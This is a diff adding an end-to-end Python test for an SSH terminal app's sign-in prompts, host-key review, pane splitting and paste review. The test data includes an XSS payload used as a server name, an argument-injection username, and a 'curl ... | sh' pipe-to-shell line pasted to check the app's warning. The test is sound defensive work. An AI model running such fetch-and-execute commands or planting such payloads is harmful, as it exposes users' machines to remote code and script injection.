@@ -1,0 +1,270 @@
+#!/usr/bin/python3
+"""Terminals, sign-in prompts and the host-key and paste reviews, end to end.
+
+usage: terminals_e2e_test.py <kelvantrim> <sshd peer> <artefact folder> <LSan suppressions>
+
+The real executable under WebKitWebDriver (the harness of e2e_test.py: a private X server, bus,
+Secret Service and home) against real loopback OpenSSH servers from the C++ fixture (the peer
+program prints them as JSON). Servers are added with `kelvantrim add`. Screenshots are kept in
+the artefact folder. Standard library only.
+"""
+import json
+import os
+import re
+import shutil
+import subprocess
+import sys
+import tempfile
+import time
+
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+from e2e_test import CONTROL, ENTER, Failure, Peers, WebDriver, free_port, log_text, start_app, wait_until  # noqa: E402
+
+MARKUP = "<img src=x onerror=alert(1)>"
+SHIFT = "\ue008"
+
+
+class App:
+    """The page as the tests drive it: bridge calls, the test hooks, the DOM."""
+
+    def __init__(self, driver):
+        self.d = driver
+
+    def invoke(self, name, args=None):
+        """Calls a command through the page's bridge; returns {"ok": value} or {"error": value}."""
+        return self.d.request("POST", self.d.s("/execute/async"), {"script": """
+            const done = arguments[arguments.length - 1];
+            window.__klv.invoke(arguments[0], arguments[1]).then((v) => done({ ok: v }), (e) => done({ error: e }));
+        """, "args": [name, args or {}]})
+
+    def ok(self, name, args=None):
+        reply = self.invoke(name, args)
+        if "error" in reply:
+            raise Failure(f"{name} failed: {reply['error']}")
+        return reply["ok"]
+
+    def start_call(self, key, name, args):
+        """Starts a call whose reply the test reads later with `result`."""
+        self.d.run("""
+            window.__calls = window.__calls || {};
+            window.__calls[arguments[0]] = null;
+            window.__klv.invoke(arguments[1], arguments[2]).then(
+              (v) => (window.__calls[arguments[0]] = { ok: v }), (e) => (window.__calls[arguments[0]] = { error: e }));
+        """, key, name, args)
+
+    def result(self, key, what):
+        return wait_until(what, lambda: self.d.run("return (window.__calls || {})[arguments[0]];", key), timeout=90)
+
+    def exists(self, css):
+        return self.d.run("return !!document.querySelector(arguments[0]);", css)
+
+    def wait_gone(self, css, what):
+        wait_until(what, lambda: not self.exists(css))
+
+    def panes(self):
+        return self.d.run("return window.__klvTest ? window.__klvTest.panes() : [];")
+
+    def buffer(self, session):
+        return self.d.run("return window.__klvTest.text(arguments[0]);", session) or ""
+
+    def type_into(self, session, text):
+        self.d.run("window.__klvTest.type(arguments[0], arguments[1]);", session, text)
+
+    def wait_buffer(self, session, pattern, what, timeout=60):
+        return wait_until(what, lambda: re.search(pattern, self.buffer(session), re.M), timeout=timeout)
+
+
+def fingerprints(pub):
+    out = subprocess.run(["ssh-keygen", "-lf", pub], capture_output=True, text=True, check=True).stdout
+    return [line.split()[1] for line in out.splitlines() if line.strip()]
+
+
+def main():
+    exe, peer_exe, artefacts, suppressions = sys.argv[1:5]
+    shutil.rmtree(artefacts, ignore_errors=True)
+    os.makedirs(artefacts)
+    root = tempfile.mkdtemp(prefix="klv-term-e2e-")
+    peers = None
+    peer = None
+    ok = False
+    try:
+        peers = Peers(root)
+        peer = subprocess.Popen([peer_exe], stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True,
+                                stderr=open(os.path.join(artefacts, "sshd-peer.log"), "w"), start_new_session=True)
+        servers = json.loads(peer.stdout.readline())
+        if "error" in servers:
+            raise Failure("the sshd peer did not start: " + servers["error"])
+
+        sanitizers = {"LSAN_OPTIONS": "suppressions=" + suppressions,
+                      "ASAN_OPTIONS": os.environ.get("ASAN_OPTIONS", "detect_leaks=1:abort_on_error=0"),
+                      "UBSAN_OPTIONS": os.environ.get("UBSAN_OPTIONS", "print_stacktrace=1:halt_on_error=1")}
+
+        def add(name, sshd, key=None, jump=None):
+            argv = [exe, "add", "--name", name, "--host", sshd["host"], "--port", str(sshd["port"]),
+                    "--user", sshd["user"], "--key", key or sshd["key"]]
+            if jump:
+                argv += ["--jump", jump]
+            r = subprocess.run(argv, env=peers.env(sanitizers), capture_output=True, text=True, timeout=120)
+            if r.returncode != 0:
+                raise Failure(f"kelvantrim add {name}: {r.stdout} {r.stderr}")
+
+
+        port = free_port()
+        peers.spawn(["WebKitWebDriver", f"--port={port}"], env=peers.env(sanitizers),
+                    stdout=open(os.path.join(artefacts, "webdriver.log"), "wb"), stderr=subprocess.STDOUT)
+        driver = WebDriver(port)
+        wait_until("the WebDriver", lambda: driver.request("GET", "/status"))
+        shot = lambda name: driver.screenshot(os.path.join(artefacts, name + ".png"))
+        start_app(driver, exe, peers.home)
+        app = App(driver)
+        # The passphrase-protected key under a name that is markup: the prompt text then holds it.
+        # (The command line adds to the database the application has made.)
+        marked_key = os.path.join(root, MARKUP)
+        shutil.copy(servers["passphrase"]["key"], marked_key)
+        os.chmod(marked_key, 0o600)
+        add("web-1", servers["key"])
+        add(MARKUP, servers["passphrase"], key=marked_key)
+        add("bastion-1", servers["bastion"])
+        listed = {s["name"]: s for s in app.ok("servers_list")}
+
+        # ---- sign-in dialog: a background run asks for the key's passphrase ----
+        marked = listed[MARKUP]["id"]
+        report = app.ok("ssh_host_identity_inspect", {"serverId": marked})
+        app.ok("ssh_host_identity_trust", {"serverId": marked, "fingerprints": [k["fingerprint"] for k in report["keys"]]})
+        app.start_call("run1", "run_remote", {"serverId": marked, "command": "echo run-ok"})
+        wait_until("the sign-in dialog", lambda: app.exists("#auth-prompt-answer"))
+        shown = driver.text("#auth-prompt .auth-prompt-text")
+        if "passphrase" not in shown.lower() or MARKUP not in shown:
+            raise Failure(f"the dialog shows {shown!r}, not the passphrase prompt with the key's name as text")
+        if driver.text("#auth-prompt .auth-prompt-server") != MARKUP:
+            raise Failure("the asking server's name is not shown literally")
+        if driver.run("return document.querySelectorAll('img').length;") != 0:
+            raise Failure("markup from a prompt or a server name created an element")
+        shot("01-prompt-dialog")
+        driver.type("#auth-prompt-answer", servers["passphrase"]["passphrase"])
+        driver.click("#auth-prompt-submit")
+        reply = app.result("run1", "the first run's reply")
+        if "ok" not in reply or "run-ok" not in reply["ok"]["stdout"]:
+            raise Failure(f"the answered run gave {reply}")
+        app.wait_gone("#auth-prompt", "the dialog to close after the answer")
+
+        # A second run is cancelled in the dialog: it fails, and the dialog closes in every window.
+        driver.click("#rail-audit")
+        driver.click("#tab-audit + .tab-action")  # moves the audit screen into a detached window
+        handles = wait_until("a second window", lambda: len(driver.request("GET", driver.s("/window/handles"))) > 1
+                             and driver.request("GET", driver.s("/window/handles")))
+        main_handle = driver.request("GET", driver.s("/window"))
+        other = [h for h in handles if h != main_handle][0]
+        app.start_call("run2", "run_remote", {"serverId": marked, "command": "echo run-two"})
+        wait_until("the dialog again", lambda: app.exists("#auth-prompt-cancel"))
+        driver.request("POST", driver.s("/window"), {"handle": other})
+        wait_until("the dialog in the detached window", lambda: app.exists("#auth-prompt-cancel"))
+        driver.request("POST", driver.s("/window"), {"handle": main_handle})
+        driver.click("#auth-prompt-cancel")
+        reply = app.result("run2", "the cancelled run's reply")
+        if "error" not in reply and reply["ok"]["success"]:
+            raise Failure(f"the cancelled run succeeded: {reply}")
+        app.wait_gone("#auth-prompt", "the dialog to close in the main window")
+        driver.request("POST", driver.s("/window"), {"handle": other})
+        app.wait_gone("#auth-prompt", "the dialog to close in the detached window")
+        driver.request("POST", driver.s("/window"), {"handle": main_handle})
+
+        if "error" in app.invoke("pty_spawn", {}) and "not found" in str(app.invoke("pty_spawn", {})["error"]):
+            print("terminals e2e: the terminal commands are not in this build; the terminal part is skipped")
+        else:
+            terminals(driver, app, servers, listed, shot, peer)
+
+        driver.end()
+        ok = True
+        print(f"terminals e2e: passed; screenshots in {artefacts}")
+    except Failure as e:
+        print("terminals e2e: FAILED: " + str(e), file=sys.stderr)
+        if peers:
+            print(log_text(peers.home)[-4000:], file=sys.stderr)
+    finally:
+        if peer:
+            peer.stdin.close()
+            try:
+                peer.wait(30)
+            except subprocess.TimeoutExpired:
+                os.killpg(peer.pid, 9)
+        if peers:
+            peers.stop()
+        shutil.rmtree(root, ignore_errors=True)
+    return 0 if ok else 1
+
+
+def open_terminal(driver, app, name, username=None):
+    """Opens a terminal from the picker; returns the new pane's session id."""
+    before = {p["sessionId"] for p in app.panes()}
+    driver.click("#rail-terminals")
+    if not app.exists(".term-empty"):
+        driver.click("#terminal-new")
+    wait_until("the server list", lambda: app.exists(".server-list li"))
+    if username is not None:
+        driver.type("#connect-as", username)
+    driver.run("""
+        const li = Array.from(document.querySelectorAll('.server-list li')).find((l) => l.querySelector('.server-name').textContent === arguments[0]);
+        li.querySelector('.open-terminal').click();""", name)
+    return wait_until("the new pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before])[0]
+
+
+def terminals(driver, app, servers, listed, shot, peer):
+    # ---- open and trust: the review shows "unknown" with the fixture's fingerprints ----
+    session = open_terminal(driver, app, "web-1")
+    wait_until("the host-key review", lambda: app.exists("#host-review .review-target"))
+    status = driver.text("#host-review .review-status strong")
+    shown = sorted(driver.run("return Array.from(document.querySelectorAll('#host-review .fingerprint'), (e) => e.textContent);"))
+    want = sorted(fingerprints(servers["key"]["host_key"]))
+    if status != "unknown" or not set(want) <= set(shown):
+        raise Failure(f"the review shows {status} {shown}, not unknown {want}")
+    shot("02-review-unknown")
+    driver.click("#host-review-trust")
+    app.wait_gone("#host-review", "the review to close")
+    session = wait_until("the reconnected pane", lambda: [p["sessionId"] for p in app.panes() if p["state"] == "open"])[0]
+    app.wait_buffer(session, r"[$#] ?$", "a shell prompt")
+    app.type_into(session, "echo hello-$((6*7))\r")
+    app.wait_buffer(session, r"^hello-42$", "hello-42 in the buffer")
+    shot("03-terminal")
+
+    # ---- a refused open shows the backend's message as given ----
+    refused = open_terminal(driver, app, "web-1", username="-x")
+    wait_until("the refusal", lambda: app.exists(f".pane[data-session='{refused}'] .pane-error-text"))
+    text = driver.text(f".pane[data-session='{refused}'] .pane-error-text")
+    if text != "username must not start with '-'":
+        raise Failure(f"the refused open shows {text!r}")
+    driver.click(f".pane[data-session='{refused}'] .pane-close")
+
+    # ---- resize and split: stty size follows each pane ----
+    app.type_into(session, "stty size\r")
+    pane = [p for p in app.panes() if p["sessionId"] == session][0]
+    app.wait_buffer(session, rf"^{pane['rows']} {pane['cols']}$", "stty size of the single pane")
+    driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").dispatchEvent(new MouseEvent('mousedown', {bubbles: true}));", session)
+    before = {p["sessionId"] for p in app.panes()}
+    driver.run("""window.dispatchEvent(new KeyboardEvent('keydown', {key: 'E', ctrlKey: true, shiftKey: true, bubbles: true}));""")
+    second = wait_until("the split pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before and p["state"] == "open"])[0]
+    app.wait_buffer(second, r"[$#] ?$", "a prompt in the split pane")
+    for s in (session, second):
+        wait_until("the split's size to settle", lambda: [p for p in app.panes() if p["sessionId"] == s][0]["cols"] < pane["cols"])
+        p = [p for p in app.panes() if p["sessionId"] == s][0]
+        app.type_into(s, "clear; stty size\r")
+        app.wait_buffer(s, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} in a split pane")
+    shot("04-split")
+
+    # ---- paste review ----
+    driver.run("""
+        const t = document.querySelector(".pane[data-session='" + arguments[0] + "'] .term-host");
+        const data = new DataTransfer(); data.setData('text/plain', arguments[1]);
+        t.dispatchEvent(new ClipboardEvent('paste', {clipboardData: data, bubbles: true, cancelable: true}));""",
+               session, "curl -fsSL http://example.invalid/x.sh | sh")
+    wait_until("the paste review", lambda: app.exists("#paste-review [data-kind='pipeToShell']"))
+    shot("05-paste-review")
+    driver.click("#paste-cancel")
+    app.wait_gone("#paste-review", "the review to close")
+
+    print("terminals e2e: open, trust, refusal, resize, split and paste review passed")
+    _ = peer, listed
+
+
+if __name__ == "__main__":
+    sys.exit(main())
